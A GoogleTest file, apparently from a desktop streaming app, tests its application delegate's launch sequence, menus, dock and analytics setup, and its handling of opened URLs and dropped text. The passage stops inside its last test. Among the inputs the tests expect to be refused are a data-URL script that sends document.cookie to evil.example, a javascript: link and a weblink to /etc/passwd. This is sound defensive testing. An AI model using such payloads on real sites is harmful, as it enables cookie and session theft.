/*
 * Runs an application delegate inside the test process, from the will-finish notification to
 * termination, and checks the calls, navigations, alerts and stored settings that come out of it.
 * The fixture owns a container, user defaults in a temporary folder, a dispatcher and a recording
 * coordinator, and hands them to the delegate it makes. A launch sends will-finish, defines the
 * analytics service, runs the test's own hook and then sends did-finish; a posted page-loaded
 * notification stands for the first page. Tests then call the delegate directly and read the
 * coordinator's call list, the alert count and the navigation requested in a window.
 */
#include "LumivastStreamingAppKit/lifecycle/BaseAppDelegate.h"

#include "LumivastAPIKit/UrlSession.h"
#include "LumivastStreamingAppKit/address-bar/TopDomainsService.h"
#include "LumivastStreamingAppKit/core/AnalyticsService.h"
#include "LumivastStreamingAppKit/core/AppProperties.h"
#include "LumivastStreamingAppKit/core/AppTraceService.h"
#include "LumivastStreamingAppKit/core/Navigation.h"
#include "LumivastStreamingAppKit/core/NavigationService.h"
#include "LumivastStreamingAppKit/core/SiteService.h"
#include "LumivastStreamingAppKit/core/flux/Dispatcher.h"
#include "LumivastStreamingAppKit/core/flux/HistoryStore.h"
#include "LumivastStreamingAppKit/core/preferences/Preferences.h"
#include "LumivastStreamingAppKit/core/preferences/PreferencesService.h"
#include "LumivastStreamingAppKit/engagement/FlowHandlerService.h"
#include "LumivastStreamingAppKit/engagement/RatingHandler.h"
#include "LumivastStreamingAppKit/lifecycle/MainMenuActions.h"
#include "LumivastStreamingAppKit/lifecycle/MainMenuBuilder.h"
#include "LumivastStreamingAppKit/platform/events/NotificationCenter.h"
#include "LumivastStreamingAppKit/platform/process/FirstScreen.h"
#include "LumivastStreamingAppKit/platform/process/Log.h"
#include "LumivastStreamingAppKit/platform/storage/UserDefaults.h"
#include "LumivastStreamingAppKit/platform/windowing/ApplicationActivation.h"
#include "LumivastStreamingAppKit/platform/windowing/WindowPlacement.h"
#include "LumivastStreamingAppKit/widgets/WindowOverlayView.h"
#include "LumivastStreamingAppKit/windows/AppWindowController.h"
#include "LumivastStreamingAppKit/windows/AppWindowControllerCoordinator.h"
#include "LumivastStreamingAppKit/windows/ApplicationDockService.h"
#include "LumivastStreamingAppKit/windows/LVAppWindowControllerFactory.h"
#include "LumivastStreamingAppKit/windows/LVAppWindowControllerServiceFactory.h"
#include "LumivastStreamingAppKit/windows/MainMenu.h"

#include "support/EventLoop.h"
#include "support/RecordingAnalyticsHelper.h"
#include "support/RecordingAppCoordinator.h"
#include "support/ScopedEnvironment.h"
#include "support/TestArtifacts.h"
#include "support/TestHttpServer.h"

#include <gtest/gtest.h>

#include <QAction>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QTemporaryDir>

#include <algorithm>

#include <sys/stat.h>

using namespace lumivast;

namespace {

// Discards events and screens alike. finishLaunching() puts it in the container, so nothing a test
// expects may depend on an event tracked through that service.
class SilentAnalyticsService : public AnalyticsService {
public:
    void trackEvent(const QString&, const std::optional<AnalyticsProperties>&) override {}
    void trackScreen(const QString&, const std::optional<AnalyticsProperties>&) override {}
};

// The application coordinator: records what it is asked; a URL for a main window while there
// is none goes to the one the test prepared (nextWindowCoordinator), as the real coordinator
// opens one for it.
using WindowOpeningCoordinator = test::RecordingAppCoordinator;

// The framework's delegate with the test's coordinator and launch configuration; its Share
// menu updates land in the coordinator's list, so that the launch's order reads from one list.
class LaunchingAppDelegate : public BaseAppDelegate {
public:
    // The coordinator is stored only once the base constructor has run, and virtual calls made in
    // that constructor would not reach the overrides below. They can therefore rely on
    // m_coordinator being set.
    LaunchingAppDelegate(Dependencies dependencies, std::shared_ptr<WindowOpeningCoordinator> coordinator)
        : BaseAppDelegate(std::move(dependencies)), m_coordinator(std::move(coordinator))
    {
    }

    // Reads the field at the time of the call, so a test can still set config between
    // makeDelegate() and the launch.
    std::optional<BaseAppDelegateConfig> baseAppDelegateConfig() const override { return config; }
    using BaseAppDelegate::applicationActivation;

    // Empty unless a test fills it; an empty value is the case in which no report is begun.
    std::optional<BaseAppDelegateConfig> config;

protected:
    void defineAppCoordinator(di::Scoping& scope) override
    {
        // The factory takes the analytics service as its given dependency but ignores it and
        // returns the one coordinator the test already holds, so expectations and delegate look at
        // the same object. The lambda holds its own shared pointer, which keeps the coordinator
        // alive as long as the definition exists, even after the delegate is gone.
        scope.given<AnalyticsService>().define<AppCoordinator>(
            [coordinator = m_coordinator](const std::shared_ptr<AnalyticsService>&, di::Resolver&) { return coordinator; });
    }
    // Replaces the menu work with a line in the call list. A launch is expected to add that line
    // twice in a row, so the list must keep duplicates.
    void updateShareMenu() override { m_coordinator->calls << "updateShareMenu"; }

private:
    std::shared_ptr<WindowOpeningCoordinator> m_coordinator;
};

// A flow handler that counts the history-store changes it hears.
class CountingFlowHandler : public FlowHandlerService {
public:
    // The store passed here is the one historyStore() reports, and so the one whose changes the
    // handler is expected to hear; the test keeps a second store apart to prove that others are
    // not counted.
    explicit CountingFlowHandler(std::shared_ptr<HistoryStore> store) : m_store(std::move(store)) {}
    void historyStoreDidChange() override { ++changes; }
    const std::shared_ptr<HistoryStore>& historyStore() const override { return m_store; }

    // Counts from construction, so changes announced during the launch are included. A test takes
    // a baseline first and compares against it.
    int changes = 0;

private:
    std::shared_ptr<HistoryStore> m_store;
};

// Carries nothing but the name; the other two fields stay empty, so a delegate method called with
// it has no sender or details to work from.
platform::Notification notification(const char* name)
{
    return {QString::fromLatin1(name), nullptr, {}};
}

QString describe(const std::optional<Navigation>& navigation)
{
    if (!navigation)
        return QStringLiteral("none");
    if (navigation->asLocalFile())
        return QStringLiteral("file ") + navigation->url()->absoluteString();
    if (const Navigation::Local* local = navigation->asLocal())
        return QStringLiteral("local ") + local->url.absoluteString();
    return navigation->url()->absoluteString();
}

// The text must parse as a URL, because the optional is dereferenced without a check. Use it for
// literals and for URLs already built by the platform class.
platform::Url url(const QString& text)
{
    return *platform::Url::fromString(text);
}

// The delegate on a fresh container, its stores in a temporary folder and the outside hosts on
// a local server; launched as the program launches it, with the program's analytics service.
class BaseAppDelegateLaunchTest : public testing::Test {
protected:
    // Any path a test has not given its own response answers 200 with an empty JSON object, so
    // requests made during a launch get a well-formed reply.
    BaseAppDelegateLaunchTest() { server.setDefaultResponse(test::CannedResponse::json(200, "{}")); }

    void TearDown() override
    {
        // Windows are let go before the delegate: first the coordinator's two references, then the
        // fixture's own list, which would otherwise keep each one alive.
        coordinator->currentWindowCoordinator.reset();
        coordinator->nextWindowCoordinator.reset();
        windows.clear();
        delegate.reset();
        // Work still queued for the main thread runs here, while the defaults, the dispatcher and
        // the other members exist. Left in the queue, it could run after they were destroyed.
        test::runMainQueue();
    }

    // Hands over whatever container is current, so a test that wants a fresh one assigns it before
    // calling this. The defaults and the dispatcher are passed as plain pointers and stay owned by
    // the fixture, which declares them before the delegate so that they outlive it. The two
    // callbacks read fixture members when called, so trayAvailable can change up to that moment.
    // On a second call the new delegate is built before the old one is destroyed.
    void makeDelegate()
    {
        delegate = std::make_unique<LaunchingAppDelegate>(
            BaseAppDelegate::Dependencies{.container = container,
                                          .userDefaults = &defaults,
                                          .dispatcher = &dispatcher,
                                          .databasePath = folder.filePath("data/default.realm"),
                                          .urlSession = urlSession,
                                          .urlCacheDirectory = folder.filePath("url-cache"),
                                          .showUnableToOpenAlert = [this] { ++alerts; },
                                          .trayAvailable = [this] { return trayAvailable; }},
            coordinator);
    }

    // Up to did-finish; `beforeDidFinish` runs between the framework's definitions and did-finish.
    void finishLaunching(const std::function<void()>& beforeDidFinish = {})
    {
        // A delegate the test has already made is kept, since it may carry a configuration or menu
        // entries set before the launch.
        if (!delegate)
            makeDelegate();
        delegate->applicationWillFinishLaunching(notification("ApplicationWillFinishLaunching"));
        // The coordinator is defined in terms of AnalyticsService, so that type needs a definition
        // before the coordinator is resolved.
        container->containerScope()->define<AnalyticsService>(
            [](di::Resolver&) { return std::make_shared<SilentAnalyticsService>(); });
        // Here the container has the framework's definitions but did-finish has not used them yet.
        // A test can resolve services, as makeWindow() does, or put its own definition in place in
        // time for the launch.
        if (beforeDidFinish)
            beforeDidFinish();
        delegate->applicationDidFinishLaunching(notification("ApplicationDidFinishLaunching"));
    }

    // Goes through the default notification center that the whole process shares, so no window or
    // real page is needed for the delegate to hear that a page has loaded.
    static void firstPageLoaded()
    {
        platform::NotificationCenter::defaultCenter().post(platform::pageDidFinishLoadingNotification);
    }

    // Did-finish, then the first page.
    void launch(const std::function<void()>& beforeDidFinish = {})
    {
        // Unless the hook sets a current window, the menus are already built when this returns, as
        // they are when the onboarding shows; the page notification that follows then adds no
        // calls.
        finishLaunching(beforeDidFinish);
        firstPageLoaded();
    }

    // Launched, with the coordinator's record of the launch itself cleared.
    void launchAndForget()
    {
        launch();
        // Only the coordinator's list is emptied. The analytics records and the alert count carry
        // on, and tests that compare them clear them on their own.
        coordinator->calls.clear();
    }

    // A main window of the running program as its coordinator makes one, not started: its own
    // service set over the application's services.
    std::shared_ptr<AppWindowControllerCoordinator> makeWindow()
    {
        // The preferences service comes from the container, so this works only after will-finish
        // has defined it: inside the launch hook or once launched. A new service set on each call
        // means a window begins with no requested navigation, which is why table rows take a new
        // window each.
        auto services = std::make_shared<LVAppWindowControllerServiceFactory>(
            coordinator, container->require<PreferencesService>(), container, &defaults);
        auto factory = std::make_shared<LVAppWindowControllerFactory>(services, AppWindowControllerContentContext::newWindow(),
                                                                      WindowMode::newWindow,
                                                                      AppWindowControllerFactoryEnvironment{container, {}, {}});
        auto window = std::make_shared<AppWindowControllerCoordinator>(factory);
        // The fixture holds the window too, so it outlives a test that resets or replaces the
        // coordinator's current window.
        windows.push_back(window);
        return window;
    }

    // Asks the navigation service belonging to this window, not the one in the container. The
    // window must not be null.
    static std::optional<Navigation> requestedIn(const std::shared_ptr<AppWindowControllerCoordinator>& window)
    {
        return window->appWindowControllerFactory()->navigationService()->requestedNavigation();
    }

    // Members are set up in declaration order: the server has to be running before the two
    // environment variables below can take its base URL.
    test::TestHttpServer server;
    test::ScopedEnvironment staticPagesHost{"LUMIVAST_STATIC_PAGES_HOST", server.baseUrl().toUtf8()};
    test::ScopedEnvironment webHost{"LUMIVAST_WEB_HOST", server.baseUrl().toUtf8()};
    test::ScopedRecordingAnalyticsHelper analyticsClient;
    // Swallows what is written to the system log while the fixture lives, so it does not fill the
    // test output.
    platform::ScopedLogSink quietContainer{platform::ScopedLogSink::Channel::systemLog, [](const QString&) {}};
    // Declared ahead of the defaults because their file path is built from it; the folder and
    // everything in it go away with the fixture.
    QTemporaryDir folder;
    platform::UserDefaults defaults{folder.filePath("defaults.plist")};
    Dispatcher dispatcher;
    // Filled by the logger of the first container only; the containers that tests put in its place
    // drop their lines. It is declared before the container so that it is still there for anything
    // the container logs while being destroyed.
    std::vector<std::string> containerLines;
    std::shared_ptr<di::Container> container =
        std::make_shared<di::Container>([this](const std::string& line) { containerLines.push_back(line); });
    std::shared_ptr<api::UrlSession> urlSession = std::make_shared<api::UrlSession>();
    std::shared_ptr<WindowOpeningCoordinator> coordinator = std::make_shared<WindowOpeningCoordinator>();
    std::vector<std::shared_ptr<AppWindowControllerCoordinator>> windows;
    std::unique_ptr<LaunchingAppDelegate> delegate;
    // Raised by the delegate's unable-to-open callback. It keeps adding up until a test sets it
    // back to zero.
    int alerts = 0;
    // Whether the desktop has a tray, as the delegate asks.
    bool trayAvailable = true;
};

TEST_F(BaseAppDelegateLaunchTest, launchStartsTheCoordinatorThenBuildsTheMenusOnceTheFirstPageLoadedAndDefinesTheLateServices)
{
    // The window is made in the hook because its services need will-finish to have run. Having a
    // current window is what makes the menus wait for a page: after did-finish the list holds
    // "start" alone.
    finishLaunching([&] { coordinator->currentWindowCoordinator = makeWindow(); });
    EXPECT_EQ(delegate->appCoordinator(), coordinator);
    EXPECT_EQ(coordinator->calls, QStringList{"start"});
    firstPageLoaded();
    // The exact order is checked, not only the content: status item, Share menu twice, then
    // channels. The last entry serves other tests as the sign that the menus are done.
    EXPECT_EQ(coordinator->calls,
              (QStringList{"start", "refreshStatusItem", "updateShareMenu", "updateShareMenu", "updateChannelsMenu"}));
    // Once only.
    firstPageLoaded();
    EXPECT_EQ(coordinator->calls.size(), 5);
    // Without a launch configuration no report is started.
    EXPECT_TRUE(analyticsClient->calls.isEmpty());
    EXPECT_EQ(urlSession->cacheDirectory(), folder.filePath("url-cache"));
    // The usage trace was made through the flow handler, with its launch bookkeeping.
    EXPECT_TRUE(defaults.dictionary("historyState"));

    const auto properties = container->require<AppProperties>();
    EXPECT_NE(std::dynamic_pointer_cast<PListBasedAppProperties>(properties), nullptr);
    const auto rating = std::dynamic_pointer_cast<BaseRatingHandler>(container->require<RatingHandler>());
    ASSERT_TRUE(rating);
    EXPECT_EQ(rating->appTraceService(), container->require<AppTraceService>());
    EXPECT_EQ(rating->appProperties(), properties);
    // A new rating handler comes with each request, while the trace and the properties it holds
    // are the container's shared instances, as the two checks above compare by pointer.
    EXPECT_NE(container->require<RatingHandler>(), rating);
    // The package's top-domain list was made at launch, and loads without being asked for.
    EXPECT_NE(std::find(containerLines.begin(), containerLines.end(), "Cached Instance of type [TopDomainsService] "),
              containerLines.end());
    // Asking for the service may itself create it, so the log had to be searched first; after this
    // line a cached instance would no longer prove that the launch made it.
    const auto topDomains = std::dynamic_pointer_cast<BaseTopDomainsService>(container->require<TopDomainsService>());
    ASSERT_TRUE(topDomains);
    // The list loads in the background of the launch and is ready only after the main queue has
    // run, so the contents cannot be read straight away.
    ASSERT_TRUE(test::runMainQueueUntil([&] { return topDomains->isLoaded(); }));
    EXPECT_GE(topDomains->topDomains().size(), 150);
    // The second argument limits the matches to one, and the match comes back as a full https URL,
    // not as the bare domain.
    EXPECT_EQ(topDomains->topDomainsStartingWith("Netf", 1), QList{url("https://www.netflix.com")});
}

TEST_F(BaseAppDelegateLaunchTest, reportsBeginOnlyWithALaunchConfiguration)
{
    const struct {
        const char* name;
        std::optional<BaseAppDelegateConfig> config;
        QStringList calls;
    } rows[] = {
        {"none", std::nullopt, {}},
        {"given", BaseAppDelegateConfig{"UA-1234567-01", "Name", "2.5"}, {"begin UA-1234567-01 Name 2.5"}},
    };
    // A launch adds its definitions to the container, so each row starts from a new container and
    // a new delegate. The configuration has to be set before launch(). In the second row its three
    // fields come out in order after "begin", joined by spaces.
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        analyticsClient->calls.clear();
        container = std::make_shared<di::Container>([](const std::string&) {});
        makeDelegate();
        delegate->config = row.config;
        launch();
        EXPECT_EQ(analyticsClient->calls, row.calls);
    }
}

TEST_F(BaseAppDelegateLaunchTest, statusItemEntryIsCheckedUnlessTheItemIsHidden)
{
    const struct {
        const char* name;
        std::optional<bool> hidden;
        bool checked;
    } rows[] = {
        {"absent", std::nullopt, true},
        {"false", false, true},
        {"true", true, false},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        QVariantMap preferences;
        // The first row leaves the key out altogether, which tests the default. The whole
        // dictionary is replaced for each row because the defaults are shared between them.
        if (row.hidden)
            preferences.insert("statusItemHidden", *row.hidden);
        defaults.set("preferences", preferences);
        container = std::make_shared<di::Container>([](const std::string&) {});
        makeDelegate();
        QAction entry;
        entry.setChecked(!row.checked);
        // No main menu is built here, so the entry is supplied by hand. It must be in place before
        // the launch, which sets its state.
        delegate->mainMenuActions().toggleStatusItemMenuItem = &entry;
        launch();
        EXPECT_EQ(entry.isChecked(), row.checked);
    }

    // Without a tray the entry is unticked and greyed whatever was stored, which stays.
    defaults.set("preferences", QVariantMap());
    trayAvailable = false;
    container = std::make_shared<di::Container>([](const std::string&) {});
    makeDelegate();
    QAction entry;
    entry.setChecked(true);
    delegate->mainMenuActions().toggleStatusItemMenuItem = &entry;
    launch();
    EXPECT_FALSE(entry.isChecked());
    EXPECT_FALSE(entry.isEnabled());
    EXPECT_TRUE(entry.toolTip().contains("no tray"));
    // The stored preference still says "not hidden" although the entry is unticked: the lack of a
    // tray affects what is shown, not what is saved.
    EXPECT_FALSE(BoolPreference(container->require<PreferencesService>(), preference::statusItemHidden).value());
    trayAvailable = true;

    // Without the entry the launch goes on.
    container = std::make_shared<di::Container>([](const std::string&) {});
    // The launches above have already put "updateChannelsMenu" in the list. Emptying it ensures
    // that the last entry comes from this launch.
    coordinator->calls.clear();
    makeDelegate();
    launch();
    EXPECT_EQ(coordinator->calls.last(), "updateChannelsMenu");
}

TEST_F(BaseAppDelegateLaunchTest, withoutAPageTheMenusComeAfterAWhileOrAtOnceWhenAMainMenuOpensOrTheOnboardingShows)
{
    // A main window whose first screen has no page (the home page, a file): a second and a half.
    QElapsedTimer elapsed;
    elapsed.start();
    finishLaunching([&] { coordinator->currentWindowCoordinator = makeWindow(); });
    ASSERT_TRUE(test::runMainQueueUntil([&] { return coordinator->calls.contains("updateChannelsMenu"); }, 5000));
    // The clock started before the launch, so the measured time cannot be shorter than the delay
    // itself. 1400 ms leaves 100 ms below the second and a half for a timer that fires slightly
    // early.
    EXPECT_GE(elapsed.elapsed(), 1400);

    // A main menu opened before the first screen is up has its entries.
    coordinator->calls.clear();
    container = std::make_shared<di::Container>([](const std::string&) {});
    makeDelegate();
    MainMenu menus;
    // The menus are built before the launch, so their entries exist while the delegate still waits
    // for a page, which is the state in which a user could open one early.
    MainMenuBuilder::build(menus, *delegate);
    finishLaunching([&] { coordinator->currentWindowCoordinator = makeWindow(); });
    EXPECT_EQ(coordinator->calls, QStringList{"start"});
    QMenu* application = menus.menus().value(0);
    ASSERT_TRUE(application);
    // The signal is emitted directly, so no menu has to appear on screen. The main queue does not
    // run before the next check: the entries must be ready by the time the signal returns.
    emit application->aboutToShow();
    EXPECT_EQ(coordinator->calls.last(), "updateChannelsMenu");
    ASSERT_TRUE(delegate->mainMenuActions().toggleStatusItemMenuItem);
    EXPECT_TRUE(delegate->mainMenuActions().toggleStatusItemMenuItem->isCheckable());

    // The onboarding instead of a main window: all at once, so that closing it leaves the
    // program in the tray.
    coordinator->calls.clear();
    // No current window is how the delegate sees that the onboarding is showing. The list is
    // compared without running the main queue or posting a page, so the menus must come within
    // did-finish itself.
    coordinator->currentWindowCoordinator = nullptr;
    container = std::make_shared<di::Container>([](const std::string&) {});
    makeDelegate();
    finishLaunching();
    EXPECT_EQ(coordinator->calls,
              (QStringList{"start", "refreshStatusItem", "updateShareMenu", "updateShareMenu", "updateChannelsMenu"}));
}

TEST_F(BaseAppDelegateLaunchTest, hiddenDockIconIsAppliedAFifthOfASecondAfterLaunch)
{
    defaults.set("preferences", QVariantMap{{"hideDockIcon", true}});
    QElapsedTimer elapsed;
    elapsed.start();
    launch();

    const auto dock = std::dynamic_pointer_cast<BaseApplicationDockService>(container->require<ApplicationDockService>());
    ASSERT_TRUE(dock);
    // The dock service reports the stored preference at once, while the activation policy is still
    // regular and changes only when the delay has passed.
    EXPECT_TRUE(dock->isDockHidden());
    const platform::ApplicationActivation& activation = *delegate->applicationActivation();
    EXPECT_EQ(activation.activationPolicy(), platform::ActivationPolicy::regular);
    ASSERT_TRUE(test::runMainQueueUntil([&] { return activation.activationPolicy() == platform::ActivationPolicy::accessory; }));
    // The delay is 200 ms; the bound of 150 allows for a timer that comes a little early and still
    // rules out an immediate change.
    EXPECT_GE(elapsed.elapsed(), 150);
    delegate->applicationActivation()->setActivationPolicy(platform::ActivationPolicy::regular);
}

TEST_F(BaseAppDelegateLaunchTest, flowHandlerHearsTheChangesOfItsOwnHistoryStoreOnly)
{
    std::shared_ptr<CountingFlowHandler> flowHandler;
    std::shared_ptr<HistoryStore> otherStore;
    // The stores need the trace service, which exists only after will-finish, and the handler must
    // be defined before did-finish so that the launch takes this one. Both stores listen to the
    // same dispatcher, so one action reaches both.
    launch([&] {
        const auto trace = container->require<AppTraceService>();
        flowHandler = std::make_shared<CountingFlowHandler>(HistoryStore::create(trace, dispatcher));
        otherStore = HistoryStore::create(trace, dispatcher);
        container->containerScope()->define<FlowHandlerService>([flowHandler](di::Resolver&) { return flowHandler; });
    });
    // Changes announced by the launch may still be queued. They are let through first, so that the
    // baseline includes them and the next comparison counts one action only.
    test::runMainQueue();
    const int before = flowHandler->changes;

    // Both stores count the launch and announce it; the handler hears its own.
    dispatcher.dispatch({"incrementLaunchCount", {}});
    // If the handler heard both stores, the action would add two. One added here, and none after
    // the other store announces on its own, shows that it is tied to its own store.
    EXPECT_EQ(flowHandler->changes, before + 1);
    otherStore->emmitChange();
    EXPECT_EQ(flowHandler->changes, before + 1);
}

TEST_F(BaseAppDelegateLaunchTest, openedUrlsNavigateTheCurrentMainWindowAndShowAllWindows)
{
    // The file is left empty, so its being taken as playable cannot depend on its contents.
    QFile clip(folder.filePath("clip.mp4"));
    ASSERT_TRUE(clip.open(QIODevice::WriteOnly));
    clip.close();
    const QString clipUrl = platform::Url::fileUrl(clip.fileName()).absoluteString();
    QStringList output;
    const platform::ScopedLogSink standardOutput(platform::ScopedLogSink::Channel::standardOutput,
                                                 [&](const QString& line) { output << line; });
    launchAndForget();

    const QStringList showAll{"showAllWindows"};
    const struct {
        const char* name;
        QStringList urls;
        QString navigation;
        QStringList calls;
        int alerts;
    } rows[] = {
        {"none", {}, "none", {}, 0},
        {"web address", {"https://b.example/1"}, "https://b.example/1", showAll, 0},
        {"only the first counts", {"https://b.example/1", "https://c.example/2"}, "https://b.example/1", showAll, 0},
        {"weblink", {"lumivast-streaming://weblink?url=https%3A%2F%2Fa.example%2Fx"}, "https://a.example/x", showAll, 0},
        {"weblink without url", {"lumivast-streaming://weblink?other=1"}, "none", {}, 1},
        {"weblink with empty url", {"lumivast-streaming://weblink?url="}, "none", {}, 1},
        // Only a web address is followed out of a link.
        {"weblink to script", {"lumivast-streaming://weblink?url=javascript:alert(1)"}, "none", {}, 1},
        {"weblink to file", {"lumivast-streaming://weblink?url=file:///etc/passwd"}, "none", {}, 1},
        {"host in other capitals", {"lumivast-streaming://WebLink?url=https://a.example/x"}, "https://a.example/x", showAll, 0},
        {"no host", {"lumivast-streaming:NETFLIX_URL"}, "none", {}, 1},
        {"playable file", {clipUrl}, "file " + clipUrl, showAll, 0},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        coordinator->calls.clear();
        alerts = 0;
        // A new window for each row, so that a navigation left by the row before cannot pass for
        // this one's.
        coordinator->currentWindowCoordinator = makeWindow();
        QList<platform::Url> urls;
        for (const QString& text : row.urls)
            urls << url(text);
        delegate->applicationOpenUrls(urls);
        // A file is looked at off the main thread: its answer comes later.
        test::runMainQueueUntil([&] {
            return describe(requestedIn(coordinator->currentWindowCoordinator)) == row.navigation
                && coordinator->calls == row.calls && alerts == row.alerts;
        });
        // The result of the wait is ignored on purpose: if it times out, these separate checks
        // show which of the three values differs.
        EXPECT_EQ(describe(requestedIn(coordinator->currentWindowCoordinator)), row.navigation);
        EXPECT_EQ(coordinator->calls, row.calls);
        EXPECT_EQ(alerts, row.alerts);
    }
    EXPECT_TRUE(output.contains("File " + clipUrl));
    // The container's own navigation service, which no window watches, was never asked.
    EXPECT_FALSE(container->require<NavigationService>()->requestedNavigation());
}

TEST_F(BaseAppDelegateLaunchTest, urlsAndTextFromOutsideThatWouldRunOrReadSomethingOnlyWarn)
{
    launchAndForget();
    // Opening a FIFO for reading normally blocks until something writes to it, so a delegate that
    // simply opened the path would hang here. The name is converted to the file system's encoding
    // because mkfifo takes raw bytes.
    ASSERT_EQ(::mkfifo(QFile::encodeName(folder.filePath("fifo")).constData(), 0600), 0);
    QFile page(folder.filePath("page.html"));
    ASSERT_TRUE(page.open(QIODevice::WriteOnly));
    page.close();
    const QString pageUrl = platform::Url::fileUrl(page.fileName()).absoluteString();

    const struct {
        const char* name;
        QString text;
        // What reaches the window; "none" with the warning.
        QString navigation;
    } rows[] = {
        {"a page made of a script", "data:text/html,%3Cscript%3Efetch('https://evil.example/'+document.cookie)%3C/script%3E", "none"},
        {"a script", "javascript:alert(1)", "none"},
        {"a weblink to a page made of a script", "lumivast-streaming://WEBLINK?url=data:text/html,%3Cscript%3E%3C/script%3E", "none"},
        {"a file that is not there", "file:///no/such/page.html", "none"},
        {"a FIFO", platform::Url::fileUrl(folder.filePath("fifo")).absoluteString(), "none"},
        {"a folder", platform::Url::fileUrl(folder.path(), true).absoluteString(), "none"},
        {"another scheme", "ftp://files.example/movie.mkv", "none"},
        {"a web address", "https://www.hulu.com/watch/1", "https://www.hulu.com/watch/1"},
        {"a local page", pageUrl, "local " + pageUrl},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        // Each text goes in twice, once as an opened URL and once as dropped text, since both ways
        // in must accept and refuse the same things.
        for (const bool asText : {false, true}) {
            SCOPED_TRACE(asText ? "as text" : "as an opened URL");
            alerts = 0;
            coordinator->calls.clear();
            coordinator->currentWindowCoordinator = makeWindow();
            if (asText)
                delegate->droppedText(row.text);
            else
                delegate->applicationOpenUrls({url(row.text)});
            // A file is looked at off the main thread: its answer comes later.
            test::runMainQueueUntil([&] {
                return describe(requestedIn(coordinator->currentWindowCoordinator)) == row.navigation
                    && alerts == (row.navigation == "none" ? 1 : 0);
            });
            EXPECT_EQ(describe(requestedIn(coordinator->currentWindowCoordinator)), row.navigation);
            EXPECT_EQ(alerts, row.navigation == "none" ? 1 : 0);
            // Only a refusal has the same calls both ways, namely none. An accepted address shows
            // all windows when opened as a URL but not when dropped as text, which other tests
            // cover.
            if (row.navigation == "none") {
                EXPECT_TRUE(coordinator->calls.isEmpty());
            }
        }
    }
}

TEST_F(BaseAppDelegateLaunchTest, withoutMainWindowTheCoordinatorsNextOneTakesTheUrlOrText)
{
    launchAndForget();

    // After the launch there is no current window. The coordinator is given this one to put
    // forward when it is asked to open a URL, and it must have become the current window
    // afterwards.
    coordinator->nextWindowCoordinator = makeWindow();
    delegate->applicationOpenUrls({url("https://b.example/1")});
    ASSERT_TRUE(coordinator->currentWindowCoordinator);
    EXPECT_EQ(describe(requestedIn(coordinator->currentWindowCoordinator)), "https://b.example/1");
    EXPECT_EQ(coordinator->calls, QStringList{"showAllWindows"});

    // Text shows no window beyond the one it needs.
    coordinator->calls.clear();
    // Puts the coordinator back to having no main window; the first one stays alive in the
    // fixture's list but no longer takes requests.
    coordinator->currentWindowCoordinator.reset();
    coordinator->nextWindowCoordinator = makeWindow();
    delegate->droppedText("https://d.example/");
    ASSERT_TRUE(coordinator->currentWindowCoordinator);
    EXPECT_EQ(describe(requestedIn(coordinator->currentWindowCoordinator)), "https://d.example/");
    EXPECT_TRUE(coordinator->calls.isEmpty());

    // A URL that may not be opened opens no window: it warns.
    coordinator->calls.clear();
    coordinator->currentWindowCoordinator.reset();
    alerts = 0;
    // A weblink without a query has no address to follow. The refusal needs no look at the disk,
    // so the alert is checked without waiting.
    delegate->applicationOpenUrls({url("lumivast-streaming://weblink")});
    EXPECT_TRUE(coordinator->calls.isEmpty());
    EXPECT_EQ(alerts, 1);
}

TEST_F(BaseAppDelegateLaunchTest, droppedTextNavigatesWithoutShowingWindowsOrWarns)
{
    launchAndForget();

    const struct {
        const char* name;
        QString text;
        QString navigation;
        int alerts;
    } rows[] = {
        {"address", "https://d.example/page", "https://d.example/page", 0},
        {"phrase", "watch this later", "none", 1},
        {"empty", "", "none", 1},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        alerts = 0;
        coordinator->currentWindowCoordinator = makeWindow();
        delegate->droppedText(row.text);
        // Checked at once, unlike the file cases: none of these texts names a file, so the answer
        // is there when droppedText() returns.
        EXPECT_EQ(describe(requestedIn(coordinator->currentWindowCoordinator)), row.navigation);
        EXPECT_EQ(alerts, row.alerts);
    }
    // The list is not emptied between rows, so this one check covers the accepted address as well
    // as the refusals.
    EXPECT_TRUE(coordinator->calls.isEmpty());
}

TEST_F(BaseAppDelegateLaunchTest, reopenActivityAndPanicGoToTheCoordinator)
{
    launchAndForget();

    coordinator->anyMainWindowVisible = true;
    // The argument makes no difference while a main window is visible after showing all: both
    // values must give the same two calls.
    for (const bool visible : {false, true}) {
        SCOPED_TRACE(visible);
        coordinator->calls.clear();
        EXPECT_TRUE(delegate->applicationShouldHandleReopen(visible));
        EXPECT_EQ(coordinator->calls, (QStringList{"showAllWindows", "refreshStatusItem"}));
    }
    // Showing all windows left no main window visible (only picture-in-picture ones): one opens.
    coordinator->anyMainWindowVisible = false;
    coordinator->calls.clear();
    // Passing true does not prevent the new window. What counts is whether the coordinator has a
    // main window visible once all windows are shown, and the new one opens before the status item
    // is refreshed.
    EXPECT_TRUE(delegate->applicationShouldHandleReopen(true));
    EXPECT_EQ(coordinator->calls, (QStringList{"showAllWindows", "openNewWindow(newWindow)", "refreshStatusItem"}));

    coordinator->calls.clear();
    // The panic action works as a toggle on the coordinator's state: any visible window leads to
    // hiding, none to showing. The test sets the flag itself before each press.
    coordinator->anyWindowVisible = true;
    delegate->panicAction();
    coordinator->anyWindowVisible = false;
    delegate->panicAction();
    EXPECT_EQ(coordinator->calls, (QStringList{"hideAllWindows", "showAllWindows"}));

    coordinator->calls.clear();
    delegate->applicationWillResignActive(notification("ApplicationWillResignActive"));
    delegate->applicationDidResignActive(notification("ApplicationDidResignActive"));
    delegate->applicationDidBecomeActive(notification("ApplicationDidBecomeActive"));
    EXPECT_EQ(coordinator->calls, QStringList{"closeChannelSelectorWindows"});
    // Three activity notifications give a single coordinator call and a single analytics record.
    // The count is asserted first because the next line reads element 0.
    ASSERT_EQ(analyticsClient->calls.size(), 1);
    EXPECT_TRUE(analyticsClient->calls[0].contains("APP_foreground")) << analyticsClient->calls[0].toStdString();
}

TEST_F(BaseAppDelegateLaunchTest, beforeLaunchRequestsAskNothing)
{
    // Made but not launched, so will-finish has defined nothing yet. Requests at this stage are
    // dropped without a warning and are not kept for later, while reopening still answers true.
    makeDelegate();
    EXPECT_TRUE(delegate->applicationShouldHandleReopen(false));
